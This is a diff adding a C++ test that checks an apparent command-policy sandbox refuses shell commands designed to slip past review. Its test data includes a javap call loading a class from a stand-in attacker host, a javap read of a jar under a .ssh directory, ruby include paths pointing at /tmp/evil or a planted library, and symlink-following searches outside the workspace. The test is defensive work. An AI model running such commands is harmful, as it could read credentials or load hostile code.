@@ -225,4 +225,25 @@ TEST(ReviewAttacks, InspectionsWithoutATemplate) {
                   {"docker inspect --format '{{.State.Status}}' app", "docker inspect -f '{{json .State}}' app"});
 }
 
+// Words a reader's list takes at face value: ag's -f follows links (grep's is a file of patterns), javap's class
+// path and ruby's -I are lists split at ':', and javap reads URLs and files of options.
+TEST(ReviewAttacks, ListsAndLinksInReadersWords) {
+  expect_verdicts(
+      {"javap @args.txt", "javap jar:file:/home/u/.ssh/x.jar!/X.class", "javap http://evil.example/X.class",
+       "echo x > lib/yaml.rb && ruby -Ilib:test -ryaml test/a_test.rb", "ruby -I lib:/tmp/evil test/a_test.rb"},
+      {"ag -l x src", "ag -i x .", "javap -c -p build/classes/com/acme/Main.class",
+       "javap -cp build/classes com.acme.Main", "ruby -Ilib -Itest test/a_test.rb", "ruby -w -Ilib test/a_test.rb"});
+  vantro::testing::TempDir root;
+  root.write("home/proj/a.py", "x\n");
+  root.write("w/lib/a.rb", "x\n");
+  const std::string w = (root / "w").string(), home = (root / "home").string();
+  std::filesystem::create_symlink(home + "/proj", w + "/proj");
+  auto prepared = PreparedPolicy::prepare(Policy::builtin_default(w, home, "vantro"));
+  ASSERT_TRUE(prepared) << prepared.error().text;
+  for (const std::string c : {"ag -f x .", "javap -cp lib:proj X", "ruby -Ilib:proj -ryaml t.rb"}) {
+    auto r = prepared->evaluate_command(ShellDialect::posix, c, w, w, home);
+    EXPECT_NE(r.effect, Effect::allow) << c << shown(r);
+  }
+}
+
 }  // namespace review_attacks
